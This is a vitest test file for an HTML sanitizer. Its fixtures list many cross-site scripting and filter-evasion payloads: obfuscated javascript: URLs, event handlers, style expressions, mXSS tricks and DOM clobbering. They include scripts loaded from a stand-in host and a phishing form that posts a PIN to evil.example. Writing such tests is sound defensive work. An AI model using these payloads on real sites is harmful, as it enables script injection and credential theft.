import { describe, expect, it } from 'vitest'
import { sanitizeRichText } from './richText'

const parse = (html: string): HTMLElement => {
  const holder = document.createElement('div')
  holder.innerHTML = html
  return holder
}

describe('sanitizeRichText', () => {
  // Browsers decode entities in attributes and ignore leading blanks as well as tabs and newlines
  // inside a scheme, so `&#106;avascript:` is read as `javascript:`.
  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['leading blanks', '<a href="   javascript:alert(1)">x</a>'],
    ['a leading tab and newline', '<a href="&#9;&#10;javascript:alert(1)">x</a>'],
    ['a tab inside the scheme', '<a href="java&#x09;script:alert(1)">x</a>'],
    ['a newline inside the scheme', '<a href="java&#10;script:alert(1)">x</a>'],
    ['a leading control character', '<a href="&#1;javascript:alert(1)">x</a>'],
    ['an entity-encoded letter', '<a href="&#106;avascript:alert(1)">x</a>'],
    ['an entity colon', '<a href="javascript&colon;alert(1)">x</a>'],
    ['a hex entity colon', '<a href="javascript&#x3A;alert(1)">x</a>'],
    ['data:', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
    ['vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
  ])('a link with %s loses its href and keeps its text', (_case, html) => {
    const link = parse(sanitizeRichText(html)).querySelector('a')
    // If the link itself were gone, this would be undefined, which toBeNull rejects; the element
    // must survive without its href.
    expect(link?.getAttribute('href')).toBeNull()
    expect(link?.textContent).toBe('x')
  })

  it('a percent-encoded scheme stays a harmless relative link', () => {
    const href = parse(sanitizeRichText('<a href="javascript%3Aalert(1)">x</a>'))
      .querySelector('a')
      ?.getAttribute('href')
    // Without a literal colon there is no scheme, so the address resolves against the base and its
    // protocol is 'https:'. A dropped href passes as well.
    expect(href == null || new URL(href, 'https://app.halvern.example/').protocol).not.toBe(
      'javascript:',
    )
  })

  it.each([
    ['a script element', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['a style element', '<style>p{}</style><p>a</p>', '<p>a</p>'],
    ['an onclick handler', '<p onclick="alert(1)">a</p>', '<p>a</p>'],
    ['an onerror handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    [
      'an onmouseover handler on a link',
      '<a href="https://a.example/" onmouseover="x()">a</a>',
      '<a href="https://a.example/">a</a>',
    ],
    ['an iframe', '<iframe src="https://a.example/"></iframe><b>a</b>', '<b>a</b>'],
    ['an svg with a script', '<svg><script>alert(1)</script></svg>', ''],
  ])('removes %s', (_case, html, kept) => {
    // The svg row expects nothing at all: only the HTML profile is on, so the svg element goes
    // together with its script.
    expect(sanitizeRichText(html)).toBe(kept)
  })

  it.each([
    ['paragraphs and emphasis', '<p>Pool <strong>opens</strong> <em>today</em></p>'],
    ['a web link', '<a href="https://www.halvern.example/pool">pool</a>'],
    ['a mail link', '<a href="mailto:webforms@halvern.example">write</a>'],
    ['a phone link', '<a href="tel:+15550100">call</a>'],
    ['a relative link', '<a href="/news/all">news</a>'],
    ['a list', '<ul><li>one</li><li>two</li></ul>'],
  ])('keeps %s', (_case, html) => {
    expect(sanitizeRichText(html)).toBe(html)
  })

  // A number is not turned into text: 42 gives '', not '42'.
  it.each([null, undefined, 42, ''])('gives an empty text for %j', (html) => {
    expect(sanitizeRichText(html)).toBe('')
  })
})

// What in sanitised markup could still act: an element that runs, loads, submits, styles or
// replaces the page, an attribute that handles an event, styles, names or clobbers, or an address
// with a scheme other than web, mail and phone (pictures may also carry data: addresses).
const ACTING_ELEMENTS =
  'script, style, form, input, textarea, select, button, option, iframe, frame, frameset, ' +
  'object, embed, applet, meta, base, link, svg, math, noscript, isindex, bgsound'
const FORBIDDEN_ATTRIBUTE = /^(on|style$|id$|name$|srcset$|form|action$|srcdoc$|background$)/i
const URI_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'data', 'poster', 'cite']

function actingParts(html: string): string[] {
  const found: string[] = []
  const holder = parse(html)
  for (const element of holder.querySelectorAll(ACTING_ELEMENTS)) found.push(element.localName)
  for (const element of holder.querySelectorAll('*')) {
    for (const { name, value } of Array.from(element.attributes)) {
      if (FORBIDDEN_ATTRIBUTE.test(name)) found.push(`${element.localName}[${name}]`)
      if (!URI_ATTRIBUTES.includes(name)) continue
      const address = value.replace(/[\s\p{Cc}]/gu, '')
      const scheme = /^([a-z][a-z\d+.-]*):/i.exec(address)?.[1].toLowerCase()
      const isPictureData = scheme === 'data' && element.localName === 'img' && name === 'src'
      if (scheme && !['http', 'https', 'mailto', 'tel'].includes(scheme) && !isPictureData)
        found.push(`${element.localName}[${name}=${value}]`)
    }
  }
  return found
}

describe('sanitizeRichText against the well-known filter evasions', () => {
  it.each([
    // Script elements in every disguise.
    ['a script in odd case', '<ScRiPt>alert(1)</sCrIpT>'],
    ['a script with a source', '<SCRIPT SRC=https://xss.example/x.js></SCRIPT>'],
    ['a script with a slash for a blank', '<SCRIPT/XSS SRC="https://xss.example/x.js"></SCRIPT>'],
    ['doubled angle brackets', '<<SCRIPT>alert("XSS");//<</SCRIPT>'],
    ['an unclosed script', '<SCRIPT SRC=https://xss.example/x.js?< B >'],
    ['a script after a title end', '</TITLE><SCRIPT>alert("XSS");</SCRIPT>'],
    ['a script inside broken quotes', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">'],
    ['a script inside a template', '<template><script>alert(1)</script></template>'],
    // Event handlers.
    ['img onerror', '<img src=x onerror="alert(1)">'],
    ['img onerror with an entity', '<img src="x" onerror="&#97;lert(1)">'],
    ['img onerror that runs its own source', '<img src=x:alert(alt) onerror=eval(src) alt=0>'],
    ['img onmouseover', `<IMG SRC=# onmouseover="alert('xxs')">`],
    ['svg onload', "<svg/onload=alert('XSS')>"],
    ['a script inside svg', '<svg><script>alert(1)</script></svg>'],
    ['body onload', "<BODY ONLOAD=alert('XSS')>"],
    ['body onload with odd characters', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
    ['details ontoggle', '<details open ontoggle=alert(1)>x</details>'],
    ['a video source onerror', '<video><source onerror="alert(1)"></video>'],
    ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
    ['a div onmouseover', '<div onmouseover="alert(1)">hover</div>'],
    // Addresses with a scheme that runs, however written.
    ['img javascript:', `<IMG SRC="javascript:alert('XSS');">`],
    ['img javascript: in odd case without quotes', '<IMG SRC=JaVaScRiPt:alert(1)>'],
    ['img javascript: in grave accents', '<IMG SRC=`javascript:alert("XSS")`>'],
    [
      'img javascript: with char codes',
      '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
    ],
    [
      'img javascript: in decimal entities',
      '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>',
    ],
    [
      'img javascript: in long decimal entities without semicolons',
      '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000041>',
    ],
    [
      'img javascript: in hex entities without semicolons',
      '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29>',
    ],
    ['img javascript: with a tab', '<IMG SRC="jav\tascript:alert(1);">'],
    ['img javascript: with an encoded tab', '<IMG SRC="jav&#x09;ascript:alert(1);">'],
    ['img javascript: with an encoded newline', '<IMG SRC="jav&#x0A;ascript:alert(1);">'],
    ['img javascript: with an encoded return', '<IMG SRC="jav&#x0D;ascript:alert(1);">'],
    ['img javascript: with a null character', '<IMG SRC=java\0script:alert(1)>'],
    ['img javascript: after blanks and a control', '<IMG SRC=" &#14;  javascript:alert(1);">'],
    ['a link to javascript: in capitals', '<a href="JAVASCRIPT:alert(1)">x</a>'],
    ['a link with an entity colon', '<a href="javascript&#58;alert(1)">x</a>'],
    ['a link with entities and a named colon', '<a href="&#x6A;avascript&colon;alert(1)">x</a>'],
    ['a link to vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
    [
      'a link to data:',
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    ],
    ['an image input', '<INPUT TYPE="IMAGE" SRC="javascript:alert(1);">'],
    ['a body background', '<BODY BACKGROUND="javascript:alert(1)">'],
    ['a table background', '<TABLE BACKGROUND="javascript:alert(1)"><tr><td>x</td></tr></TABLE>'],
    ['a cell background', '<TABLE><TD BACKGROUND="javascript:alert(1)">x</TD></TABLE>'],
    ['img dynsrc and lowsrc', '<IMG DYNSRC="javascript:alert(1)" LOWSRC="javascript:alert(1)">'],
    ['a background sound', '<BGSOUND SRC="javascript:alert(1);">'],
    // Styles and what they load.
    [
      'a style element with an image list',
      '<STYLE>li {list-style-image: url("javascript:alert(1)");}</STYLE><UL><LI>XSS</LI></UL>',
    ],
    ['a style import', "<STYLE>@import'https://xss.example/x.css';</STYLE>"],
    ['a style sheet link', '<LINK REL="stylesheet" HREF="javascript:alert(1);">'],
    ['a style background url', '<DIV STYLE="background-image: url(javascript:alert(1))">x</DIV>'],
    ['a style expression', '<DIV STYLE="width: expression(alert(1));">x</DIV>'],
    ['a style expression split by a comment', '<IMG STYLE="xss:expr/*XSS*/ession(alert(1))">'],
    ['a style behaviour', '<XSS STYLE="behavior: url(xss.htc);">x</XSS>'],
    [
      'a link drawn over the page',
      '<a href="https://a.example/" style="position:fixed;inset:0">x</a>',
    ],
    // Elements that load or replace the page.
    [
      'a meta refresh to javascript:',
      '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(1);">',
    ],
    [
      'a meta refresh to data:',
      '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD4=">',
    ],
    [
      'a meta style sheet link',
      '<META HTTP-EQUIV="Link" Content="<https://xss.example/x.css>; REL=stylesheet">',
    ],
    ['an iframe to javascript:', '<IFRAME SRC="javascript:alert(1);"></IFRAME>'],
    ['an iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a frameset', '<FRAMESET><FRAME SRC="javascript:alert(1);"></FRAMESET>'],
    ['a base href to javascript:', '<BASE HREF="javascript:alert(1);//">'],
    ['a base href to another host', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['an object', '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/x.html"></OBJECT>'],
    ['an object with javascript:', '<object data="javascript:alert(1)"></object>'],
    ['an embed', '<EMBED SRC="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" type="image/svg+xml">'],
    ['an isindex', '<isindex action="javascript:alert(1)" type=image>'],
    // Markup that changes its meaning when parsed again.
    [
      'a noscript title',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ],
    ['math and a style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    [
      'nested forms in math',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    ],
    ['a button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ])('%s leaves nothing that acts', (_case, html) => {
    expect(actingParts(sanitizeRichText(html))).toEqual([])
  })

  it('draws no form over the page and keeps no field that could take a PIN', () => {
    const overlay =
      '<p>Confirm your card</p>' +
      '<form action="https://evil.example/collect" method="post" id="login" ' +
      'style="position:fixed;inset:0;z-index:9999;background:#fff">' +
      '<label>PIN <input type="password" name="pin" autofocus></label>' +
      '<textarea name="note"></textarea><select name="branch"><option>Main</option></select>' +
      '<input type="submit" formaction="https://evil.example/other" value="Go">' +
      '<button type="submit">Sign in</button></form>'
    const kept = sanitizeRichText(overlay)
    expect(actingParts(kept)).toEqual([])
    expect(kept).toBe('<p>Confirm your card</p>')
  })

  it.each([
    ['an image named after a document method', '<img name="getElementById" src="x.png">'],
    ['a link with the id of a window property', '<a id="location" href="https://a.example/">x</a>'],
    ['a form named after a document property', '<form name="cookie"><input name="value"></form>'],
    ['an element with the id of a prototype', '<b id="__proto__">x</b>'],
    ['an image with the id of the app root', '<img id="app" src="x.png">'],
  ])('keeps no id or name that could clobber the page: %s', (_case, html) => {
    const holder = parse(sanitizeRichText(html))
    expect(holder.querySelectorAll('[id], [name], form, input')).toHaveLength(0)
  })

  it.each([
    ['two slashes', '//evil.example/x'],
    ['two slashes after blanks', '  //evil.example/x'],
    ['two backslashes', '\\\\evil.example/x'],
    ['a slash and a backslash', '/\\evil.example/x'],
    ['slashes split by a tab', '/&#9;/evil.example/x'],
  ])('drops a link that names a host without a scheme (%s) and keeps its text', (_case, href) => {
    const link = parse(sanitizeRichText(`<a href="${href}">x</a>`)).querySelector('a')
    expect(link?.getAttribute('href')).toBeNull()
    expect(link?.textContent).toBe('x')
  })

  it.each([
    ['a page on our site', '<a href="/services">services</a>'],
    ['a relative page', '<a href="parks/open">parks</a>'],
    ['a page with a query', '<a href="?page=2">next</a>'],
    [
      'a picture with its text and size',
      '<img src="https://cdn.halvern.example/a.png" alt="A" width="40">',
    ],
    ['a picture from a host without a scheme', '<img src="//cdn.halvern.example/a.png">'],
    [
      'a card number in bold',
      '<div class="card-confirmation"><p>Card <strong>2 9183 00042 0042</strong></p></div>',
    ],
    [
      'an underlined link',
      '<a style="text-decoration: underline;" href="https://library.halvern.example/">contact</a>',
    ],
  ])('keeps %s', (_case, html) => {
    expect(sanitizeRichText(html)).toBe(html)
  })
})

it.each([
  [
    'more than the underline on a link',
    '<a style="text-decoration: underline; position: fixed">x</a>',
  ],
  ['an underline that hides a second rule', '<a style="text-decoration: underline;;inset:0">x</a>'],
  ['an underline on another element', '<div style="text-decoration: underline">x</div>'],
])('drops the style of %s', (_case, html) => {
  expect(parse(sanitizeRichText(html)).querySelector('[style]')).toBeNull()
})
